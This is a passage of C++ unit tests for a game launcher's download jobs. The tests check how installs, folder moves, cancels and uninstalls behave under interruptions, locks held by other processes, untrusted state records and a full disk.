           false},
          // The player opened the state folder to everyone; the other account writes its own record.
          {"a record another account wrote through a state folder open to everyone",
           [&] {
             fs::remove(record);
             if (::chmod(state.c_str(), 0777) != 0) return false;
             // Reached through the folder open here: the folders above it are the test's own.
             const platform::UniqueFd folder_fd(::open(state.c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC));
             return folder_fd.ok() && test::as_other_account([&] {
               const int fd = ::openat(folder_fd.get(), "job-error.json", O_WRONLY | O_CREAT | O_EXCL | O_CLOEXEC, 0644);
               if (fd < 0) return false;
               const bool written = ::write(fd, kPlantedRecord.data(), kPlantedRecord.size()) ==
                                    static_cast<ssize_t>(kPlantedRecord.size());
               ::close(fd);
               return written;
             });
           },
           false},
      });
}

// A job's start removes the reason the job before it stopped, before anything else it does: a
// launcher killed during that job starts again with the download paused, not with the older
// refusal, which no longer holds.
TEST_P(Jobs, AJobKilledAfterItsStartLeavesNoOlderReasonBehind) {
  const fs::path folder = leave_refused_update();
  ASSERT_TRUE(fs::exists(job_error_record_file(folder)));
  fs::remove(folder / "notes.txt");
  launcher_.reset();  // no thread of it may hold a lock at the fork
  const std::vector<long> renames = test::rename_calls();
  bool job_started = false;
  const test::TracedEnd end = test::run_traced_child(
      [&]() -> int {
        if (!start()) return 10;
        refresh_game_blocking(*launcher_, "mirandel");
        if (!resume_job(*launcher_, "mirandel") || pending_.size() != 1) return 11;
        // Marks the job's start for the tracer; the job runs on this thread.
        (void)::syscall(SYS_getppid);
        pending_.front()();
        return 0;
      },
      [&](const test::SystemCall& call) {
        if (call.number == SYS_getppid) job_started = true;
        // Killed at the job's first rename: the engine's first write of its own files.
        if (job_started && std::find(renames.begin(), renames.end(), call.number) != renames.end()) {
          return test::AtCall::Kill;
        }
        return test::AtCall::Go;
      });
  ASSERT_TRUE(end.killed) << "the job ended with " << end.exit_status << " before its first rename";
  ASSERT_TRUE(start());
  refresh_game_blocking(*launcher_, "mirandel");
  EXPECT_EQ(std::string(state_kind(view().state)), "paused") << core::json::to_compact(view().state);
  EXPECT_FALSE(fs::exists(job_error_record_file(folder)));
  ASSERT_TRUE(resume_job(*launcher_, "mirandel"));
  finish_jobs();
  EXPECT_EQ(core::json::to_compact(view().state), R"({"kind":"ready","installedVersion":"b2"})");
}

// A job refused before it ran (its folder is below a file, so it cannot be made) tells the
// reason with its job, which Retry resumes rather than dismissing the reason.
TEST_P(Jobs, ARefusedJobsReasonNamesItsJob) {
  publish("b1");
  ASSERT_TRUE(start());
  test::write_file(fixture_.data() / "file", "not a folder");
  set_folders(fixture_.data() / "file" / "game");
  ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Install));
  finish_jobs();
  const GameState shown = view().state;
  ASSERT_TRUE(std::holds_alternative<state::Error>(shown)) << core::json::to_compact(shown);
  EXPECT_EQ(std::get<state::Error>(shown).job, JobKind::Install) << core::json::to_compact(shown);
}

// The reason kept for a refused move goes with the move's download when the player cancels it:
// nothing of the launcher's stays in the new folder.
TEST_P(Jobs, ACancelledRefusedMoveLeavesNoReasonBehind) {
  publish("b1");
  ASSERT_TRUE(start());
  const fs::path old_folder = fixture_.data() / "old";
  test::install_build(old_folder, v1_, kFilesV1);
  const fs::path new_folder = fixture_.data() / "new";
  test::write_file(new_folder / "bin/game", "the player's program");
  set_folders(new_folder, old_folder);
  ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Move));
  finish_jobs();
  ASSERT_EQ(state_kind(view().state), "error");
  ASSERT_TRUE(fs::exists(job_error_record_file(new_folder)));

  ASSERT_TRUE(control_job(*launcher_, "mirandel", JobAction::Cancel));
  EXPECT_EQ(launcher_->settings().games.at("mirandel").install_dir, old_folder.string());
  EXPECT_FALSE(fs::exists(core::state_dir(new_folder)));
  EXPECT_EQ(test::tree_of(new_folder),
            (std::map<std::string, std::string>{{"bin/", ""}, {"bin/game", "the player's program"}}));
}

TEST_P(Jobs, CancellingARunningMoveRestoresTheOldFolder) {
  publish("b1");
  ASSERT_TRUE(start());
  const fs::path old_folder = fixture_.data() / "old";
  test::install_build(old_folder, v1_, kFilesV1);
  const fs::path new_folder = fixture_.data() / "new" / "Mirandel";
  set_folders(new_folder, old_folder);
  ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Move));
  control_job(*launcher_, "mirandel", JobAction::Cancel);
  finish_jobs();

  const GameSettings game = launcher_->settings().games.at("mirandel");
  EXPECT_EQ(game.install_dir, old_folder.string());
  EXPECT_EQ(game.moving_from, std::nullopt);
  EXPECT_FALSE(fs::exists(new_folder)) << "the emptied new folder is removed";
  EXPECT_TRUE(fs::exists(fixture_.data() / "new"));
  EXPECT_EQ(test::tree_of(old_folder), test::tree_of_build(kFilesV1));
  EXPECT_EQ(state_kind(view().state), "ready");
  EXPECT_TRUE(emitted("job-finished").empty());
}

TEST_P(Jobs, AFinishedMoveClearsTheOldFolderOrWarnsWhenItCannot) {
  publish("b1");
  for (const bool removable : {true, false}) {
    SCOPED_TRACE(removable);
    test::TempDir root;
    const fs::path old_folder = root.path() / "old";
    const fs::path new_folder = root.path() / "new";
    test::install_build(old_folder, v1_, kFilesV1);
    // A folder where the old install has a file cannot be deleted as that file.
    if (!removable) {
      fs::remove(old_folder / "data" / "a.bin");
      fs::create_directories(old_folder / "data" / "a.bin" / "kept");
    }
    ASSERT_TRUE(start());
    fixture_.app->clear_calls();
    set_folders(new_folder, old_folder);
    Capture log;
    ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Move));
    finish_jobs();
    EXPECT_EQ(emitted("job-finished").size(), 1u);
    EXPECT_EQ(test::tree_of(new_folder), test::tree_of_build(kFilesV1));
    EXPECT_EQ(launcher_->settings().games.at("mirandel").install_dir, new_folder.string());
    const std::vector<std::string> warnings = log.messages(Level::Warn);
    if (removable) {
      EXPECT_FALSE(fs::exists(old_folder / "bin" / "game"));
      EXPECT_TRUE(warnings.empty());
      EXPECT_EQ(launcher_->settings().games.at("mirandel").moving_from, std::nullopt);
      continue;
    }
    // The old folder keeps a copy: the move stays recorded, saved, so a later start deletes it.
    ASSERT_FALSE(warnings.empty());
    for (const std::string& warning : warnings) {
      EXPECT_EQ(warning.rfind("moved mirandel, but could not remove the copy left in " + old_folder.string() + ": ", 0),
                0u)
          << warning;
    }
    EXPECT_EQ(load_settings(launcher_->settings_path()).games["mirandel"].moving_from, old_folder.string());
    EXPECT_EQ(state_kind(view().state), "ready");
    fs::remove_all(old_folder / "data" / "a.bin");
    test::write_file(old_folder / "data" / "a.bin", "alpha");
    ASSERT_TRUE(start());
    EXPECT_FALSE(fs::exists(old_folder / "bin" / "game"));
    EXPECT_FALSE(fs::exists(core::state_dir(old_folder)));
    EXPECT_EQ(load_settings(launcher_->settings_path()).games["mirandel"].moving_from, std::nullopt);
    EXPECT_EQ(test::tree_of(new_folder), test::tree_of_build(kFilesV1));
  }
}

// A copying move's end carries the player's own files across, the longest step with a large
// replay folder: while it runs the window is told so, not the engine's "Finalizing · 100 %".
TEST_P(Jobs, TheWindowIsToldWhileAMoveCarriesThePlayersFiles) {
  publish("b1");
  test::TempDir root;
  const fs::path old_folder = root.path() / "old";
  const fs::path new_folder = root.path() / "new";
  test::install_build(old_folder, v1_, kFilesV1, true);
  test::write_file(old_folder / "replays" / "night.rpl", "the player's own");
  ASSERT_TRUE(start());
  fixture_.app->clear_calls();
  set_folders(new_folder, old_folder);

  // Looked at on the job's thread as the carry ends, before the old copy goes.
  std::optional<std::string> phase_after_carry;
  Capture log;  // takes the sink below away again
  core::log::add_sink([&](std::string_view, Level, std::string_view message) {
    if (message.find("carried the player's files of mirandel") == std::string_view::npos) return;
    const GameState state = view().state;
    const auto* working = std::get_if<state::Working>(&state);
    phase_after_carry = working && working->progress ? core::json::to_compact(working->progress->phase) : "none";
  });
  ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Move));
  finish_jobs();

  EXPECT_EQ(test::read_file(new_folder / "replays" / "night.rpl"), "the player's own");
  ASSERT_TRUE(phase_after_carry) << "the move carried nothing";
  EXPECT_EQ(*phase_after_carry, "\"carrying\"");
  EXPECT_EQ(state_kind(view().state), "ready");
}

// Whether the thread `tid` of this process sleeps in a futex (a lock it waits for).
bool waits_on_a_lock(pid_t tid) {
  std::ifstream wchan("/proc/self/task/" + std::to_string(tid) + "/wchan");
  std::string where;
  std::getline(wchan, where);
  return where.find("futex") != std::string::npos;
}

// While the end of a move deletes the old install, a settings read (the window's) does not wait
// for the deletion, and a folder choice that would name the old folder again is refused or
// waits: it never lands between the test of the settings and the deletion. (A move back is
// refused the same way; it logs, so here it would wait for the log line this test holds.)
TEST_P(Jobs, TheEndOfAMoveIsNotOvertakenByASettingsChange) {
  publish("b1");
  ASSERT_TRUE(start());
  test::TempDir root;
  const fs::path old_folder = root.path() / "old";
  const fs::path new_folder = root.path() / "new";
  test::install_build(old_folder, v1_, kFilesV1);
  test::install_build(new_folder, v1_, kFilesV1);
  set_folders(new_folder, old_folder);
  launcher_->change_settings([](Settings& s) { s.games["mirandel"].moving_build = "b1"; });

  Capture log;
  std::atomic<bool> hooked{false};
  std::atomic<bool> read_done{false};
  std::atomic<pid_t> other_tid{0};
  std::atomic<bool> other_done{false};
  bool read_waited = false;
  std::expected<GameView, std::string> chosen = std::unexpected(std::string("not run"));
  bool changes_ended_before_the_deletion = false;
  std::thread reader;
  std::thread other;
  core::log::add_sink([&](std::string_view, Level, std::string_view message) {
    if (message.find("removing the old install of mirandel") == std::string_view::npos || hooked.exchange(true)) return;
    reader = std::thread([&] {
      (void)launcher_->settings();
      read_done = true;
    });
    const auto read_deadline = std::chrono::steady_clock::now() + std::chrono::seconds(30);
    while (!read_done && std::chrono::steady_clock::now() < read_deadline) std::this_thread::yield();
    read_waited = !read_done;
    if (read_waited) return;
    other = std::thread([&] {
      other_tid = static_cast<pid_t>(::gettid());
      chosen = choose_install_dir_blocking(*launcher_, "mirandel", old_folder.string(), false);
      other_done = true;
    });
    // The choice either ends at once (refused) or waits for the deletion.
    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(30);
    while (!other_done && !(other_tid != 0 && waits_on_a_lock(other_tid))) {
      ASSERT_LT(std::chrono::steady_clock::now(), deadline) << "the folder choice neither ended nor waited";
      std::this_thread::yield();
    }
    changes_ended_before_the_deletion = other_done;
  });
  finish_move(*launcher_, "mirandel", new_folder, old_folder.string());
  ASSERT_TRUE(reader.joinable()) << "the end of the move removed nothing";
  reader.join();
  EXPECT_FALSE(read_waited) << "a settings read waited for the deletion";
  ASSERT_TRUE(other.joinable());
  other.join();
  if (changes_ended_before_the_deletion) {
    EXPECT_EQ(chosen ? "chosen" : chosen.error(), "Finish or cancel the move of this game first.");
    EXPECT_EQ(game_settings().install_dir, new_folder.string());
  }
  EXPECT_EQ(test::tree_of(new_folder), test::tree_of_build(kFilesV1));
  EXPECT_FALSE(fs::exists(old_folder / "bin" / "game"));
  EXPECT_EQ(game_settings().moving_from, std::nullopt);
}

// While a move is pending (here paused after staging began), no folder is chosen: not its old
// folder, not a third one. The game stays whole where the settings say; a cancel then takes the
// move's files out of the new folder and the choice goes through.
TEST_P(Jobs, ChoosingAFolderWhileAMoveIsPendingIsRefused) {
  publish("b1");
  ASSERT_TRUE(start());
  const fs::path old_folder = fixture_.data() / "old";
  const fs::path new_folder = fixture_.data() / "new";
  const fs::path third = fixture_.data() / "third";
  test::install_build(old_folder, v1_, kFilesV1);
  test::write_file(new_folder / "readme.txt", "theirs");
  set_folders(new_folder, old_folder);
  test::write_file(core::build_staging_dir(new_folder, "b1") / "files" / "bin" / "game", "game");
  const GameSettings before = load_settings(launcher_->settings_path()).games["mirandel"];

  for (const fs::path& chosen : {old_folder, third}) {
    SCOPED_TRACE(chosen.string());
    const auto refused = choose_install_dir_blocking(*launcher_, "mirandel", chosen.string(), true);
    ASSERT_FALSE(refused);
    EXPECT_EQ(refused.error(), "Finish or cancel the move of this game first.");
    EXPECT_EQ(load_settings(launcher_->settings_path()).games["mirandel"], before);
    EXPECT_FALSE(runtime().job);
  }
  EXPECT_EQ(test::tree_of(old_folder), test::tree_of_build(kFilesV1));
  EXPECT_EQ(launcher_->installed_folder("mirandel"), old_folder);

  control_job(*launcher_, "mirandel", JobAction::Cancel);
  EXPECT_EQ(test::tree_of(new_folder), (std::map<std::string, std::string>{{"readme.txt", "theirs"}}));
  auto chosen = choose_install_dir_blocking(*launcher_, "mirandel", old_folder.string(), false);
  ASSERT_TRUE(chosen) << chosen.error();
  EXPECT_EQ(load_settings(launcher_->settings_path()).games["mirandel"].install_dir, old_folder.string());
  EXPECT_EQ(test::tree_of(old_folder), test::tree_of_build(kFilesV1));
  EXPECT_EQ(state_kind(view().state), "ready");
}

// A move that has not committed and whose old folder holds no install (emptied meanwhile) has
// nothing to go back to: a cancel ends it, so a folder can be chosen again.
TEST_P(Jobs, CancellingAMoveWhoseOldFolderHoldsNothingEndsIt) {
  publish("b1");
  ASSERT_TRUE(start());
  const fs::path old_folder = fixture_.data() / "old";
  const fs::path new_folder = fixture_.data() / "new";
  fs::create_directories(old_folder);
  set_folders(new_folder, old_folder);
  test::write_file(core::build_staging_dir(new_folder, "b1") / "files" / "bin" / "game", "game");

  ASSERT_TRUE(control_job(*launcher_, "mirandel", JobAction::Cancel));
  const GameSettings ended = load_settings(launcher_->settings_path()).games["mirandel"];
  EXPECT_EQ(ended.install_dir, new_folder.string());
  EXPECT_EQ(ended.moving_from, std::nullopt);
  EXPECT_FALSE(staged_data_present(new_folder));
  const fs::path third = fixture_.data() / "third";
  const auto chosen = choose_install_dir_blocking(*launcher_, "mirandel", third.string(), false);
  ASSERT_TRUE(chosen) << chosen.error();
  EXPECT_EQ(load_settings(launcher_->settings_path()).games["mirandel"].install_dir, third.string());
}

TEST_P(Jobs, ChoosingAFolderWithAProblemStoresNothing) {
  ASSERT_TRUE(start());
  auto chosen = choose_install_dir_blocking(*launcher_, "mirandel", "games/Mirandel", true);
  ASSERT_FALSE(chosen);
  EXPECT_EQ(chosen.error().rfind("Choose a full folder path, like ", 0), 0u) << chosen.error();
  EXPECT_EQ(launcher_->install_dir("mirandel"), std::nullopt);
  EXPECT_TRUE(pending_.empty());
}

TEST_P(Jobs, TheCheckFinishesAnInterruptedUpdateOnlyWhenItCanHoldTheFolder) {
  const test::Files files_v2 = {{"bin/game", "game v2"}, {"data/a.bin", noise(1, 900)}};
  const pack::ManifestRef v2 = build("b2", files_v2);
  publish("b2");
  for (const bool held : {true, false}) {
    SCOPED_TRACE(held);
    test::TempDir folder;
    test::install_build(folder.path(), v1_, kFilesV1);
    const fs::path staging = core::build_staging_dir(folder.path(), "b2");
    core::Journal journal{"b2", "live", {"bin/game"}, {"data/b.bin", "data/c.bin", "data/d.bin"}};
    test::write_file(staging / "files" / "bin" / "game", "game v2");
    test::write_file(staging / "manifest.json.zst",
                     std::string_view(reinterpret_cast<const char*>(v2.bytes.data()), v2.bytes.size()));
    test::write_file(staging / "commit.json", core::journal_text(journal));
    ASSERT_TRUE(start());
    set_folders(folder.path());
    Capture log;
    {
      std::optional<test::LockHolder> other;
      if (held) {
        other.emplace(folder.path());
        ASSERT_TRUE(other->held());
      }
      refresh_game_blocking(*launcher_, "mirandel");
    }
    const std::vector<std::string> info = log.messages(Level::Info);
    const std::string skip = "not finishing the interrupted update of mirandel: another launcher is using " +
                             folder.path().string();
    EXPECT_EQ(std::find(info.begin(), info.end(), skip) != info.end(), held);
    if (held) {
      EXPECT_EQ(test::tree_of(folder.path()), test::tree_of_build(kFilesV1));
      EXPECT_EQ(runtime().installed->build_id, "b1");
    } else {
      EXPECT_EQ(test::tree_of(folder.path()), test::tree_of_build(files_v2));
      EXPECT_EQ(core::json::to_compact(view().state), R"({"kind":"ready","installedVersion":"b2"})");
    }
  }
}

TEST_P(Jobs, NoNewFolderIsChosenWhileAJobRunsAndAMoveEndsOnlyTheMoveTheSettingsStillName) {
  publish("b1");
  ASSERT_TRUE(start());
  const fs::path old_folder = fixture_.data() / "old";
  const fs::path new_folder = fixture_.data() / "new";
  test::install_build(old_folder, v1_, kFilesV1);
  set_folders(new_folder, old_folder);
  ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Move));
  for (const fs::path& chosen : {old_folder, fixture_.data() / "other"}) {
    auto refused = choose_install_dir_blocking(*launcher_, "mirandel", chosen.string(), false);
    ASSERT_FALSE(refused) << chosen;
    EXPECT_EQ(refused.error(), "A download is already running.");
    EXPECT_EQ(game_settings().install_dir, new_folder.string());
    EXPECT_EQ(game_settings().moving_from, old_folder.string());
  }

  // A change that got past the refusals lands while the job downloads: the settings then name
  // the old folder, and the old folder is the install that must stay.
  const std::thread::id test_thread = std::this_thread::get_id();
  bool changed = false;
  fixture_.app->set_observer([&](const AppCall& call) {
    if (changed || std::this_thread::get_id() == test_thread) return;
    if (call.event != "game-changed" && call.event != "game-progress") return;
    changed = true;
    launcher_->change_settings([&](Settings& s) {
      s.games["mirandel"].install_dir = old_folder.string();
      s.games["mirandel"].moving_from.reset();
    });
  });
  finish_jobs();
  fixture_.app->set_observer(nullptr);
  ASSERT_TRUE(changed);
  EXPECT_EQ(test::tree_of(old_folder), test::tree_of_build(kFilesV1));
  EXPECT_EQ(game_settings().install_dir, old_folder.string());
  EXPECT_EQ(game_settings().moving_from, std::nullopt);
  EXPECT_EQ(core::json::to_compact(view().state), R"({"kind":"ready","installedVersion":"b1"})");
}

TEST_P(Jobs, ACleanUpLeavesTheFilesOfAFolderAnotherProcessHolds) {
  publish("b1");
  ASSERT_TRUE(start());
  const fs::path old_folder = fixture_.data() / "old";
  test::install_build(old_folder, v1_, kFilesV1);
  struct Case {
    const char* name;
    bool moving;
  };
  for (const Case c : {Case{"paused install", false}, Case{"paused move", true}}) {
    SCOPED_TRACE(c.name);
    set_folders(game_dir(), c.moving ? std::optional(old_folder) : std::nullopt);
    test::write_file(core::build_staging_dir(game_dir(), "b1") / "files" / "bin" / "game", "game v1");
    const auto before = test::tree_of(game_dir());
    Capture log;
    {
      test::LockHolder other(game_dir());
      ASSERT_TRUE(other.held());
      control_job(*launcher_, "mirandel", JobAction::Cancel);
    }
    EXPECT_TRUE(fs::exists(core::build_staging_dir(game_dir(), "b1") / "files" / "bin" / "game"));
    EXPECT_EQ(test::tree_of(game_dir()), before);
    EXPECT_EQ(game_settings().install_dir, game_dir().string());
    EXPECT_TRUE(logged(log, Level::Info, "not discarding the download of mirandel: another launcher is using " +
                                             game_dir().string()));
    // Once the other process has gone, the cancel goes through.
    control_job(*launcher_, "mirandel", JobAction::Cancel);
    EXPECT_FALSE(fs::exists(core::staging_dir(game_dir())));
    EXPECT_EQ(game_settings().install_dir, (c.moving ? old_folder : game_dir()).string());
    EXPECT_EQ(game_settings().moving_from, std::nullopt);
  }
  EXPECT_EQ(test::tree_of(old_folder), test::tree_of_build(kFilesV1));
}

TEST_P(Jobs, AJobWaitsForTheLaunchersOwnShortUseOfTheFolder) {
  publish("b1");
  ASSERT_TRUE(start());
  set_folders(game_dir());
  // Each call that may block runs on a thread of its own, so a user that waits where it must
  // not fails the case instead of holding the test; its answer is taken once the folder is free
  // again, which ends any such wait.
  std::future<std::expected<FolderUse, FolderRefusal>> second;
  {
    // What the update check holds while it finishes an interrupted update.
    auto check = use_game_folder(game_dir(), FolderUser::Check);
    ASSERT_TRUE(check);
    ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Install));
    run_jobs();
    EXPECT_TRUE(eventually([&] { return folder_users_waiting() > 0 || !runtime().job; }))
        << "the job neither waits for the folder nor ends";
    EXPECT_EQ(runtime().job, JobKind::Install) << "the job waits rather than fails";
    // And the check never waits for a job: it leaves the folder to it.
    second = std::async(std::launch::async, [&] { return use_game_folder(game_dir(), FolderUser::Check); });
    if (second.wait_for(kStuck) == std::future_status::ready) {
      const auto answer = second.get();
      EXPECT_FALSE(answer);
      if (!answer) {
        EXPECT_FALSE(answer.error().error);
      }
    } else {
      ADD_FAILURE() << "a second check waited " << kStuck.count() << " s for the folder instead of leaving it";
    }
  }
  if (second.valid()) (void)second.get();
  finish_jobs();
  EXPECT_FALSE(runtime().job_error) << runtime().job_error->message;
  EXPECT_EQ(core::json::to_compact(view().state), R"({"kind":"ready","installedVersion":"b1"})");

  // An uninstall that meets this launcher's own job in the folder says so, not "another launcher".
  std::future<std::expected<GameView, std::string>> uninstall;
  {
    auto job = use_game_folder(game_dir(), FolderUser::Job);
    ASSERT_TRUE(job);
    uninstall = std::async(std::launch::async, [&] { return uninstall_game_blocking(*launcher_, "mirandel"); });
    if (uninstall.wait_for(kStuck) == std::future_status::ready) {
      const auto refused = uninstall.get();
      ASSERT_FALSE(refused);
      EXPECT_EQ(refused.error(), "A download is already running.");
    } else {
      ADD_FAILURE() << "an uninstall waited " << kStuck.count() << " s behind this launcher's job instead of refusing";
    }
  }
  if (uninstall.valid()) (void)uninstall.get();
  EXPECT_EQ(test::tree_of(game_dir()), test::tree_of_build(kFilesV1));
}

TEST_P(Jobs, TheCheckThatFinishesAMovesCommitAlsoEndsTheMove) {
  publish("b1");
  ASSERT_TRUE(start());
  struct Case {
    const char* name;
    bool committed;  // the commit was done before the stop, only the move's end is missing
    bool clutter;    // stopped while the commit removed its staging folder
    bool old_held;   // another process holds the old folder
  };
  for (const Case c : {Case{"stopped in the commit", false, false, false},
                       Case{"stopped after the commit", true, false, false},
                       Case{"stopped while clearing the staging folder", true, true, false},
                       Case{"old folder held elsewhere", false, false, true}}) {
    SCOPED_TRACE(c.name);
    test::TempDir root;
    const fs::path old_folder = root.path() / "old";
    const fs::path new_folder = root.path() / "new";
    stop_move_in_its_commit(old_folder, new_folder);
    if (c.committed) {
      ASSERT_TRUE(core::finish_interrupted_update(new_folder));
    }
    if (c.clutter) test::write_file(core::build_staging_dir(new_folder, "b1") / "files" / "data" / "a.bin", "x");
    Capture log;
    {
      std::optional<test::LockHolder> other;
      if (c.old_held) other.emplace(old_folder);
      refresh_game_blocking(*launcher_, "mirandel");
    }
    EXPECT_EQ(test::tree_of(new_folder), test::tree_of_build(kFilesV1));
    EXPECT_EQ(game_settings().install_dir, new_folder.string());
    if (!c.clutter) {
      EXPECT_EQ(core::json::to_compact(view().state), R"({"kind":"ready","installedVersion":"b1"})");
    }
    if (c.old_held) {
      EXPECT_EQ(test::tree_of(old_folder), test::tree_of_build(kFilesV1));
      EXPECT_EQ(game_settings().moving_from, old_folder.string()) << "the next check ends the move";
      EXPECT_TRUE(logged(log, Level::Info, "not removing the old install of mirandel yet: another launcher is using " +
                                               old_folder.string()));
      refresh_game_blocking(*launcher_, "mirandel");
    }
    EXPECT_FALSE(fs::exists(old_folder / "bin" / "game"));
    EXPECT_FALSE(fs::exists(core::state_dir(old_folder)));
    EXPECT_EQ(game_settings().moving_from, std::nullopt);
  }
}

TEST_P(Jobs, AMoveThatIsNotRunningShowsTheOldInstallAndCancelsBackToIt) {
  publish("b1");
  ASSERT_TRUE(start());
  struct Case {
    const char* name;
    bool staged;  // paused, or stopped before anything was staged
  };
  for (const Case c : {Case{"paused with staged files", true}, Case{"stopped before staging", false}}) {
    SCOPED_TRACE(c.name);
    test::TempDir root;
    const fs::path old_folder = root.path() / "old";
    const fs::path new_folder = root.path() / "drive2" / "new";
    fs::create_directories(root.path() / "drive2");
    test::install_build(old_folder, v1_, kFilesV1);
    if (c.staged) test::write_file(core::build_staging_dir(new_folder, "b1") / "files" / "bin" / "game", "game v1");
    set_folders(new_folder, old_folder);
    launcher_state(*launcher_).runtime.with([](RuntimeTable& t) { t["mirandel"] = GameRuntime{}; });
    refresh_game_blocking(*launcher_, "mirandel");
    const GameView paused = view();
    ASSERT_EQ(state_kind(paused.state), "paused");
    EXPECT_EQ(std::get<state::Paused>(paused.state).job, JobKind::Move);
    ASSERT_TRUE(paused.installed);
    EXPECT_EQ(paused.installed->build_id, "b1") << "the install is still the old folder's";
    EXPECT_EQ(launcher_->installed_folder("mirandel"), old_folder);

    control_job(*launcher_, "mirandel", JobAction::Cancel);
    EXPECT_EQ(game_settings().install_dir, old_folder.string());
    EXPECT_EQ(game_settings().moving_from, std::nullopt);
    EXPECT_FALSE(fs::exists(new_folder)) << "what the move made is gone";
    EXPECT_TRUE(fs::exists(root.path() / "drive2"));
    EXPECT_EQ(test::tree_of(old_folder), test::tree_of_build(kFilesV1));
    refresh_game_blocking(*launcher_, "mirandel");
    EXPECT_EQ(core::json::to_compact(view().state), R"({"kind":"ready","installedVersion":"b1"})");
    EXPECT_TRUE(pending_.empty()) << "a cancel starts nothing";
  }
}

// The data folder on a full disk (a small tmpfs, filled up): a cancel that cannot save the
// return to the old folder says so, and the settings, in this session as on disk, keep naming
// the move, whose old folder still holds the game, and the move's download; an uninstall does
// not go on from there. Once there is room, the cancel takes the game back to its old folder.
TEST_P(Jobs, ACancelThatCannotSaveTheReturnToTheOldFolderSaysSoAndKeepsTheMove) {
  const test::SmallDataDisk disk(fixture_.data());
  if (disk.ran_apart()) return;
  if (!disk.mounted()) GTEST_SKIP() << "mounting a small tmpfs as the data folder is not permitted here: " << disk.why();
  publish("b1");
  ASSERT_TRUE(start());
  test::TempDir root;
  const fs::path old_folder = root.path() / "old";
  const fs::path new_folder = root.path() / "drive2" / "new";
  test::install_build(old_folder, v1_, kFilesV1);
  test::write_file(core::build_staging_dir(new_folder, "b1") / "files" / "bin" / "game", "game v1");
  set_folders(new_folder, old_folder);
  launcher_state(*launcher_).runtime.with([](RuntimeTable& t) { t["mirandel"] = GameRuntime{}; });
  refresh_game_blocking(*launcher_, "mirandel");
  ASSERT_EQ(state_kind(view().state), "paused");
  const std::string saved = test::read_file(launcher_->settings_path());
  disk.fill();

  const auto cancelled = control_job(*launcher_, "mirandel", JobAction::Cancel);
  ASSERT_FALSE(cancelled);
  EXPECT_EQ(cancelled.error().rfind("Could not save the settings: ", 0), 0u) << cancelled.error();
  EXPECT_NE(cancelled.error().find("No space left on device"), std::string::npos) << cancelled.error();
  EXPECT_EQ(test::read_file(launcher_->settings_path()), saved);
  EXPECT_EQ(game_settings().install_dir, new_folder.string()) << "this session agrees with the settings on disk";
  EXPECT_EQ(game_settings().moving_from, old_folder.string());
  EXPECT_EQ(test::tree_of(old_folder), test::tree_of_build(kFilesV1));
  EXPECT_EQ(launcher_->installed_folder("mirandel"), old_folder);

  const auto uninstalled = uninstall_game_blocking(*launcher_, "mirandel");
  ASSERT_FALSE(uninstalled);
  EXPECT_EQ(uninstalled.error(), cancelled.error());
  EXPECT_EQ(test::tree_of(old_folder), test::tree_of_build(kFilesV1));
  EXPECT_EQ(game_settings().moving_from, old_folder.string());

  // Nothing went before the save that failed: the paused move is still the player's to resume
  // or cancel, and the cancel takes the game back once there is room.
  EXPECT_EQ(test::read_file(core::build_staging_dir(new_folder, "b1") / "files" / "bin" / "game"), "game v1");
  disk.free();
  launcher_.reset();
  ASSERT_TRUE(start());
  EXPECT_EQ(game_settings().install_dir, new_folder.string());
  EXPECT_EQ(game_settings().moving_from, old_folder.string());
  ASSERT_TRUE(control_job(*launcher_, "mirandel", JobAction::Cancel));
  EXPECT_EQ(game_settings().install_dir, old_folder.string());
  EXPECT_EQ(game_settings().moving_from, std::nullopt);
  refresh_game_blocking(*launcher_, "mirandel");
  EXPECT_EQ(core::json::to_compact(view().state), R"({"kind":"ready","installedVersion":"b1"})");
  EXPECT_FALSE(fs::exists(new_folder));
}

// The same while the move's job runs: its cancel follows the same checked rule, so this session
// keeps naming the move as the settings on disk do, and the page says why.
TEST_P(Jobs, ACancelledRunningMoveThatCannotSaveItsReturnKeepsTheMove) {
  const test::SmallDataDisk disk(fixture_.data());
  if (disk.ran_apart()) return;
  if (!disk.mounted()) GTEST_SKIP() << "mounting a small tmpfs as the data folder is not permitted here: " << disk.why();
  publish("b1");
  ASSERT_TRUE(start());
  test::TempDir root;
  const fs::path old_folder = root.path() / "old";
  const fs::path new_folder = root.path() / "drive2" / "new";
  test::install_build(old_folder, v1_, kFilesV1);
  set_folders(new_folder, old_folder);
  launcher_->change_settings([](Settings& s) { s.games["mirandel"].moving_build = "b1"; });
  const std::string saved = test::read_file(launcher_->settings_path());
  ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Move));
  ASSERT_TRUE(control_job(*launcher_, "mirandel", JobAction::Cancel));
  disk.fill();
  finish_jobs();

  EXPECT_EQ(test::read_file(launcher_->settings_path()), saved);
  EXPECT_EQ(game_settings().install_dir, new_folder.string()) << "this session agrees with the settings on disk";
  EXPECT_EQ(game_settings().moving_from, old_folder.string());
  ASSERT_TRUE(runtime().job_error);
  EXPECT_EQ(runtime().job_error->message.rfind("Could not save the settings: ", 0), 0u) << runtime().job_error->message;
  EXPECT_EQ(test::tree_of(old_folder), test::tree_of_build(kFilesV1));
  EXPECT_EQ(launcher_->installed_folder("mirandel"), old_folder);

  disk.free();
  launcher_.reset();
  ASSERT_TRUE(start());
  EXPECT_EQ(game_settings().install_dir, old_folder.string());
  EXPECT_EQ(game_settings().moving_from, std::nullopt);
}

TEST_P(Jobs, AnUninstallDuringAMoveThatIsNotRunningRemovesTheGameFromTheOldFolder) {
  publish("b1");
  ASSERT_TRUE(start());
  for (const bool staged : {true, false}) {
    SCOPED_TRACE(staged ? "paused with staged files" : "stopped before staging");
    test::TempDir root;
    const fs::path old_folder = root.path() / "old";
    const fs::path new_folder = root.path() / "drive2" / "new";
    fs::create_directories(root.path() / "drive2");
    test::install_build(old_folder, v1_, kFilesV1);
    test::write_file(old_folder / "notes.txt", "mine");
    if (staged) test::write_file(core::build_staging_dir(new_folder, "b1") / "files" / "bin" / "game", "game v1");
    set_folders(new_folder, old_folder);
    launcher_state(*launcher_).runtime.with([](RuntimeTable& t) { t["mirandel"] = GameRuntime{}; });
